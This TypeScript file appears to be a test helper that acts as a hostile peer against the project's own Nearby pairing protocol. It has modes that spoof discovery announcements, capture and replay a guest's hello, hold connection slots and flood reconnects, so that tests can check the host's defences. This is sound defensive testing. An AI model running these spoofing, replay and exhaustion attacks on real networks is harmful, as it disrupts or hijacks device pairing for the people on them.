/**
 * A stranger on the same network as a Nearby pairing, speaking its wire format from addresses of
 * its own ("tsx hostile-peer.ts MODE ADDRESS..."). It waits for the host's first announcement and
 * then, by MODE:
 * - "re-announce": announces the host's rendezvous every 20 ms for a port of its own, and holds
 *   whatever connects there silent;
 * - "replay": does the same, and sends the first bytes a guest sends it (the guest's hello) to the
 *   host, again and again, each time on a new connection;
 * - "hold": opens one silent connection to the host from each of eight addresses;
 * - "reconnect": connects to the host from each of twenty addresses and, whenever a connection
 *   ends, connects again at once, for as long as it runs;
 * - "announce-many": announces the host's rendezvous every 20 ms from each of forty addresses,
 *   each for a silent listener of its own.
 * It prints one JSON line per thing it did, so a test can see the attack really ran.
 */
import dgram from "node:dgram";
import net from "node:net";
import { DISCOVERY_BROADCAST_ADDRESS, DISCOVERY_GROUP, DISCOVERY_PORT, NEARBY_ANNOUNCEMENT_TYPE, encodeNearbyAnnouncement } from "../../main/nearby/discovery/rendezvous.js";

type Mode = "re-announce" | "replay" | "hold" | "reconnect" | "announce-many";

const [mode, ...addresses] = process.argv.slice(2) as [Mode, ...string[]];
const startedAt = Date.now();
const print = (record: Record<string, unknown>) => console.log(JSON.stringify({ ms: Date.now() - startedAt, ...record }));
const held: net.Socket[] = [];

function hold(socket: net.Socket): void {
  socket.on("error", () => undefined);
  held.push(socket);
}

function connectFrom(localAddress: string, host: string, port: number): Promise<net.Socket> {
  return new Promise((resolve, reject) => {
    const socket = net.connect({ host, port, localAddress }, () => resolve(socket));
    socket.once("error", reject);
  });
}

async function replayForever(hello: Buffer, host: string, port: number): Promise<void> {
  let sent = 0;
  let answered = 0;
  for (;;) {
    try {
      const socket = await connectFrom(addresses[1 + (sent % (addresses.length - 1))]!, host, port);
      hold(socket);
      socket.once("data", () => print({ event: "answered", count: (answered += 1) }));
      socket.write(hello);
      print({ event: "replayed", count: (sent += 1) });
    } catch (error) {
      print({ event: "replay-refused", error: (error as Error).message });
    }
    await new Promise((resolve) => setTimeout(resolve, 30));
  }
}

async function reannounce(rendezvous: string, host: string, hostPort: number): Promise<void> {
  const listener = net.createServer((socket) => {
    hold(socket);
    print({ event: "guest-connected", from: socket.remoteAddress });
    const first: Buffer[] = [];
    socket.on("data", (chunk: Buffer) => {
      if (first.length > 0) return;
      first.push(chunk);
      print({ event: "captured", bytes: chunk.length });
      if (mode === "replay") void replayForever(Buffer.concat(first), host, hostPort);
    });
  });
  await new Promise<void>((resolve) => listener.listen(0, addresses[0], resolve));
  const port = (listener.address() as net.AddressInfo).port;
  const datagram = encodeNearbyAnnouncement(rendezvous, port);
  const udp = dgram.createSocket({ type: "udp4", reuseAddr: true });
  await new Promise<void>((resolve) => udp.bind(0, addresses[0], resolve));
  udp.setBroadcast(true);
  setInterval(() => {
    udp.send(datagram, DISCOVERY_PORT, DISCOVERY_BROADCAST_ADDRESS);
    udp.send(datagram, DISCOVERY_PORT, DISCOVERY_GROUP);
  }, 20);
  print({ event: "announcing", port });
}

async function holdSlots(host: string, port: number): Promise<void> {
  for (const address of addresses.slice(0, 8)) hold(await connectFrom(address, host, port));
  print({ event: "holding", count: held.length });
}

async function reconnectForever(host: string, port: number): Promise<void> {
  let attempts = 0;
  let refused = 0;
  const loop = async (localAddress: string) => {
    for (;;) {
      const wasRefused = await new Promise<boolean>((resolve) => {
        const socket = net.connect({ host, port, localAddress });
        let failed = false;
        attempts += 1;
        socket.on("error", () => ((failed = true), (refused += 1)));
        socket.on("close", () => resolve(failed));
      });
      // A closed listener refuses at once; a short pause keeps that from spinning a core.
      if (wasRefused) await new Promise((resolve) => setTimeout(resolve, 10));
    }
  };
  for (const address of addresses.slice(0, 20)) void loop(address);
  print({ event: "reconnecting", addresses: Math.min(20, addresses.length) });
  setInterval(() => print({ event: "reconnected", attempts, refused }), 1000);
}

async function announceFromMany(rendezvous: string): Promise<void> {
  let connected = 0;
  for (const address of addresses.slice(0, 40)) {
    const listener = net.createServer((socket) => (hold(socket), (connected += 1)));
    await new Promise<void>((resolve) => listener.listen(0, address, resolve));
    const datagram = encodeNearbyAnnouncement(rendezvous, (listener.address() as net.AddressInfo).port);
    const udp = dgram.createSocket({ type: "udp4", reuseAddr: true });
    await new Promise<void>((resolve) => udp.bind(0, address, resolve));
    udp.setBroadcast(true);
    setInterval(() => {
      udp.send(datagram, DISCOVERY_PORT, DISCOVERY_BROADCAST_ADDRESS);
      udp.send(datagram, DISCOVERY_PORT, DISCOVERY_GROUP);
    }, 20);
  }
  print({ event: "announcing", addresses: Math.min(40, addresses.length) });
  setInterval(() => print({ event: "guests-held", connected }), 1000);
}

const scanner = dgram.createSocket({ type: "udp4", reuseAddr: true });
let heard = false;
scanner.on("message", (bytes, sender) => {
  if (heard || addresses.includes(sender.address)) return;
  let record: { type?: unknown; rendezvous?: unknown; port?: unknown };
  try {
    record = JSON.parse(bytes.toString("utf8"));
  } catch {
    return;
  }
  if (record.type !== NEARBY_ANNOUNCEMENT_TYPE || typeof record.rendezvous !== "string" || typeof record.port !== "number") return;
  heard = true;
  print({ event: "heard", host: sender.address, port: record.port });
  const work =
    mode === "hold"
      ? holdSlots(sender.address, record.port)
      : mode === "reconnect"
        ? reconnectForever(sender.address, record.port)
        : mode === "announce-many"
          ? announceFromMany(record.rendezvous)
          : reannounce(record.rendezvous, sender.address, record.port);
  work.catch((error: Error) => print({ event: "error", error: error.message }));
});
scanner.bind(DISCOVERY_PORT, () => {
  scanner.addMembership(DISCOVERY_GROUP, addresses[0]);
  print({ event: "listening" });
});
process.on("SIGTERM", () => process.exit(0));
